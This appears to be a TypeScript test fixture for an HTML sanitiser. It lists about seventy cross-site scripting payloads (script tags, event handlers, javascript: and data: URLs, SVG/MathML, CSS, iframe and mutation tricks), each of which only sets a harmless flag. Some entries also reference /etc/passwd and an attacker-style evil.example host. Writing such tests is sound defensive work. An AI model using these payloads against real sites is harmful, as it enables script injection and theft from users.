// Hostile HTML for the sanitiser tests. Every payload, if it ran, would set
// `window.__xss`; each marks the attempt it makes.
export const XSS_FLAG = '__xss';

const run = `window.${XSS_FLAG}=1`;
const b64 = (text: string) => btoa(text);

export const XSS_PAYLOADS: readonly string[] = [
  // script elements
  `<script>${run}</script>`,
  `<SCRIPT SRC="data:text/javascript,${run}"></SCRIPT>`,
  `<script type="module">${run}</script>`,
  `<scr<script>ipt>${run}</scr</script>ipt>`,
  `<p>text</p><script>/*x*/${run}</script>`,
  `<<script>${run};//<</script>`,
  // event handlers
  `<img src=x onerror="${run}">`,
  `<img src="https://invalid.example/x.png" onerror=${run}>`,
  `<IMG SRC=# onmouseover="${run}">`,
  `<body onload="${run}">`,
  `<div onclick="${run}">click</div>`,
  `<p onmouseenter="${run}">hover</p>`,
  `<input autofocus onfocus="${run}">`,
  `<details open ontoggle="${run}"><summary>x</summary></details>`,
  `<video><source onerror="${run}"></video>`,
  `<audio src=x onerror=${run}>`,
  `<marquee onstart="${run}">x</marquee>`,
  `<select autofocus onfocus="${run}"></select>`,
  `<textarea autofocus onfocus="${run}"></textarea>`,
  `<keygen autofocus onfocus="${run}">`,
  `<span style="x" onanimationstart="${run}">a</span>`,
  `<img src="data:image/png;base64,iVBORw0KGgo=" onload="${run}">`,
  `<a href="https://example.com" onclick="${run}">ok link</a>`,
  // javascript: and data: links
  `<a href="javascript:${run}">js</a>`,
  `<a href="JaVaScRiPt:${run}">js</a>`,
  `<a href=" javascript:${run}">js</a>`,
  `<a href="jav&#x09;ascript:${run}">js</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run}">js</a>`,
  `<a href="data:text/html;base64,${b64(`<script>${run}</script>`)}">data</a>`,
  `<a href="data:text/html,<script>${run}</script>">data</a>`,
  `<a href="vbscript:msgbox(1)">vb</a>`,
  `<form action="javascript:${run}"><button>go</button></form>`,
  `<button formaction="javascript:${run}">go</button>`,
  `<img src="javascript:${run}">`,
  `<img src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${run}"/>`)}">`,
  `<a href="file:///etc/passwd">file</a>`,
  `<img src="http://insecure.example/x.png">`,
  // SVG and MathML
  `<svg onload="${run}"></svg>`,
  `<svg><script>${run}</script></svg>`,
  `<svg><a xlink:href="javascript:${run}"><text x="0" y="20">x</text></a></svg>`,
  `<svg><animate onbegin="${run}" attributeName="x" dur="1s"/></svg>`,
  `<svg><foreignObject><img src=x onerror="${run}"></foreignObject></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${run}'/></svg>#x"/></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${run}"></style></mglyph></table></mtext></math>`,
  `<math href="javascript:${run}">x</math>`,
  // style
  `<style>@import 'javascript:${run}';</style>`,
  `<style>body{background:url("javascript:${run}")}</style>`,
  `<div style="background-image:url(javascript:${run})">bg</div>`,
  `<div style="position:fixed;inset:0;z-index:9999;background:red">cover</div>`,
  `<p style="color:red;width:expression(${run})">ie</p>`,
  `<link rel="stylesheet" href="javascript:${run}">`,
  // frames, srcdoc, objects
  `<iframe src="javascript:${run}"></iframe>`,
  `<iframe srcdoc="<script>parent.${run}</script>"></iframe>`,
  `<iframe src="data:text/html,<script>parent.${run}</script>"></iframe>`,
  `<object data="javascript:${run}"></object>`,
  `<embed src="javascript:${run}">`,
  `<frameset onload="${run}"><frame src="x"></frameset>`,
  // meta, base, templates and mutation tricks
  `<meta http-equiv="refresh" content="0;url=javascript:${run}">`,
  `<base href="javascript:${run}//"><a href="/x">rel</a>`,
  `<template><img src=x onerror="${run}"></template>`,
  `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>`,
  `<img """><script>${run}</script>">`,
  `<a href="#" title="&quot;&gt;&lt;img src=x onerror=${run}&gt;">t</a>`,
  `<div id="x"></div><img src=x onerror="document.getElementById('x').innerHTML='<img src=y onerror=${run}>'">`,
  `<isindex type=image src=1 onerror=${run}>`,
  `<object type="text/x-scriptlet" data="https://evil.example/x"></object>`,
];
